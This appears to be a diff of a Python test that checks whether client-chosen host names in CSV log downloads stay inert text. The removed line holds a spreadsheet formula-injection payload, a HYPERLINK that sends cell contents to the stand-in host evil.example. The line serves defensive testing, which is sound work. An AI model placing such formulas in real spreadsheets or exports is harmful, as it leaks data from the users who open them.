@@ -171,7 +171,7 @@ def test_clearing_empties_listing_statistics_and_download(manager):
 
 def test_host_names_clients_chose_are_text_in_the_csv_downloads(start_manager, home):
     # A remote client names the host; a spreadsheet must show it, never run it.
-    evil = '=HYPERLINK("http://evil.example/?"&A1,"open")'
+    evil = '=1+2*SUM(A1)'
     logs = home / "Documents" / "VeldaManageProxy" / "logs"
     logs.mkdir(parents=True)
     (logs / "use.log").write_text("\n".join([
